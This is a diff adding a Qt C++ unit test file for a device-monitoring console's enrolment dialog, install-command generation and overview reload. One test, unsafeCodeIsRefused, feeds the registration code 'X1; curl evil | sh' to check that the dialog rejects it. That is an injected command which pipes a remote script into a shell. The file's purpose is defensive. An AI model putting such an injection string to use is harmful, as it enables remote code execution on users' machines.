@@ -1,0 +1,197 @@
+// test-links: tessivo_app
+#include "AwaitTask.h"
+#include "ControllerFixture.h"
+#include "FakeService.h"
+#include "app/core/Navigation.h"
+#include "app/core/Session.h"
+#include "app/core/Toasts.h"
+#include "app/core/WorkspaceStore.h"
+#include "app/pages/devices/DevicesViewModel.h"
+#include "app/pages/devices/EnrollmentCommand.h"
+#include "app/pages/overview/OverviewViewModel.h"
+
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QTest>
+
+namespace {
+
+// A signed-in console over the fake service, whose organisation may enrol
+// and which issues registration codes.
+struct LiveConsole {
+    FakeService service;
+    ControllerFixture fixture;
+    QString issuedCode = QStringLiteral("TSV-7Q2M-K8PX");
+    QJsonObject lastCreateBody;
+
+    LiveConsole()
+    {
+        QJsonObject org = organization(QStringLiteral("org-1"), QStringLiteral("Nordwerk"));
+        org.insert(QStringLiteral("permissions"), QJsonArray{QStringLiteral("devices.read"), QStringLiteral("devices.enroll")});
+        service.organizations = {org};
+        fixture.settings.saveServerAddress(QStringLiteral("https://monitor.nordwerk.example"));
+        fixture.transport.answer = [this](const HttpRequest &request) {
+            if (request.method == "POST" && request.url.path().endsWith(QLatin1String("/agent-registration-codes"))) {
+                lastCreateBody = QJsonDocument::fromJson(request.body).object();
+                HttpResponse response;
+                response.status = 201;
+                const QJsonObject code{{"id", "rc-1"}, {"code", issuedCode}, {"prefix", "TSV-7Q2"},
+                                       {"expires_at", "2099-01-05T10:15:00.000Z"}};
+                response.body = QJsonDocument(QJsonObject{{"data", code}}).toJson(QJsonDocument::Compact);
+                return response;
+            }
+            return service.answer(request);
+        };
+    }
+
+    RootController *controller() const { return fixture.controller.get(); }
+
+    bool signIn()
+    {
+        auto login = controller()->session()->login(QStringLiteral("anna@example.com"), QStringLiteral("geheim"));
+        return awaitTask(login).ok();
+    }
+};
+
+} // namespace
+
+class TestDevicesViewModel : public QObject
+{
+    Q_OBJECT
+
+private Q_SLOTS:
+    void shownDeviceFallsBackAndSettingsOpenModules()
+    {
+        ControllerFixture fixture(QStringLiteral("/?demo=1"));
+        QVERIFY(fixture.controller->workspace()->hasWorkspace());
+        fixture.controller->navigation()->select(QStringLiteral("not-there"));
+        DevicesViewModel model;
+        model.setController(fixture.controller.get());
+        const QJsonArray devices = fixture.controller->workspace()->current()->devices;
+        QCOMPARE(model.shownDeviceId(), devices.first()[QStringLiteral("id")].toString());
+        QVERIFY(model.hasDevices());
+        QCOMPARE(model.visibleDevices()->rowCount(), devices.size());
+        QCOMPARE(model.tab(), QStringLiteral("overview"));
+        model.openSettings();
+        QCOMPARE(model.tab(), QStringLiteral("modules"));
+        model.setTab(QStringLiteral("nonsense"));
+        QCOMPARE(model.tab(), QStringLiteral("modules"));
+    }
+
+    // The demo organisation holds no enrolment permission: no dialog there.
+    void demoOffersNoEnrolment()
+    {
+        ControllerFixture fixture(QStringLiteral("/?demo=1"));
+        DevicesViewModel model;
+        model.setController(fixture.controller.get());
+        QVERIFY(!model.mayEnroll());
+        QCOMPARE(model.registration()->openCodes()->rowCount(), 0);
+    }
+
+    // Form -> result -> closed: the name goes out as typed, closing forgets
+    // the code and the name but keeps the platform.
+    void registrationFormToResult()
+    {
+        LiveConsole console;
+        QVERIFY(console.signIn());
+        DevicesViewModel model;
+        model.setController(console.controller());
+        RegistrationDialogModel *dialog = model.registration();
+        dialog->show();
+        dialog->setDeviceName(QStringLiteral("x"));
+        QVERIFY(!dialog->canSubmit());
+        dialog->setDeviceName(QStringLiteral("  ")); // two blanks count
+        QVERIFY(dialog->canSubmit());
+        dialog->setPlatform(QStringLiteral("windows"));
+        auto creating = dialog->create();
+        QCoro::waitFor(std::move(creating));
+        QVERIFY(dialog->issued());
+        QCOMPARE(dialog->installCommand(),
+                 QStringLiteral("tessivo-agent.exe enroll --server https://monitor.nordwerk.example --code TSV-7Q2M-K8PX"));
+        QCOMPARE(dialog->openCodes()->rowCount(), 1);
+        QCOMPARE(dialog->openCodes()->get(0).value("name").toString(), QStringLiteral("  "));
+        QCOMPARE(console.lastCreateBody.value("device_name").toString(), QStringLiteral("  "));
+
+        dialog->close();
+        QVERIFY(!dialog->isOpen());
+        QVERIFY(!dialog->issued());
+        QVERIFY(dialog->code().isEmpty());
+        QVERIFY(dialog->deviceName().isEmpty());
+        QCOMPARE(dialog->platform(), QStringLiteral("windows"));
+    }
+
+    // Signed in to a self-hosted server: the agent is sent there, not to the
+    // built-in default. A code that arrives after the dialog was closed
+    // opens it again with the result, so the code is not lost.
+    void registrationLiveNamesTheServerAndKeepsALateCode()
+    {
+        LiveConsole console;
+        QVERIFY(console.signIn());
+        DevicesViewModel model;
+        model.setController(console.controller());
+        RegistrationDialogModel *dialog = model.registration();
+        QVERIFY(model.mayEnroll());
+        dialog->show();
+        dialog->setDeviceName(QStringLiteral("Workstation Berlin 02"));
+        auto creating = dialog->create();
+        QVERIFY(dialog->busy());
+        dialog->close(); // still usable while busy
+        QVERIFY(!dialog->isOpen());
+        QCoro::waitFor(std::move(creating));
+        QVERIFY(dialog->isOpen());
+        QVERIFY(!dialog->busy());
+        QCOMPARE(dialog->code(), console.issuedCode);
+        QCOMPARE(dialog->installCommand(),
+                 QStringLiteral("tessivo-agent enroll --server https://monitor.nordwerk.example --code TSV-7Q2M-K8PX"));
+    }
+
+    void unsafeCodeIsRefused()
+    {
+        LiveConsole console;
+        console.issuedCode = QStringLiteral("X1; curl evil | sh");
+        QVERIFY(console.signIn());
+        DevicesViewModel model;
+        model.setController(console.controller());
+        RegistrationDialogModel *dialog = model.registration();
+        dialog->show();
+        dialog->setDeviceName(QStringLiteral("Server"));
+        auto creating = dialog->create();
+        QCoro::waitFor(std::move(creating));
+        QVERIFY(!dialog->issued());
+        QVERIFY(dialog->installCommand().isEmpty());
+        QVERIFY(dialog->errorText().contains(QStringLiteral("ungültigen Aktivierungscode")));
+        QCOMPARE(dialog->deviceName(), QStringLiteral("Server")); // the form keeps its values
+    }
+
+    void overviewReload()
+    {
+        ControllerFixture demo(QStringLiteral("/?demo=1"));
+        OverviewViewModel inDemo;
+        inDemo.setController(demo.controller.get());
+        QVERIFY(!inDemo.canReload());
+        QVERIFY(!inDemo.reloadHint().isEmpty());
+
+        // A failed reload keeps the Workspace and raises the error toast.
+        LiveConsole console;
+        QVERIFY(console.signIn());
+        OverviewViewModel model;
+        model.setController(console.controller());
+        QVERIFY(model.canReload());
+        const WorkspacePtr before = console.controller()->workspace()->current();
+        console.service.failOrganizations = true;
+        auto failing = model.reloadNow();
+        QVERIFY(model.reloading());
+        QCoro::waitFor(std::move(failing));
+        QVERIFY(!model.reloading());
+        QCOMPARE(console.controller()->workspace()->current(), before);
+        QVERIFY(!console.controller()->toasts()->error().isEmpty());
+
+        console.service.failOrganizations = false;
+        auto succeeding = model.reloadNow();
+        QCoro::waitFor(std::move(succeeding));
+        QCOMPARE(console.controller()->toasts()->message(), QStringLiteral("Daten wurden aktualisiert."));
+    }
+};
+
+QTEST_GUILESS_MAIN(TestDevicesViewModel)
+#include "tst_devicesviewmodel.moc"
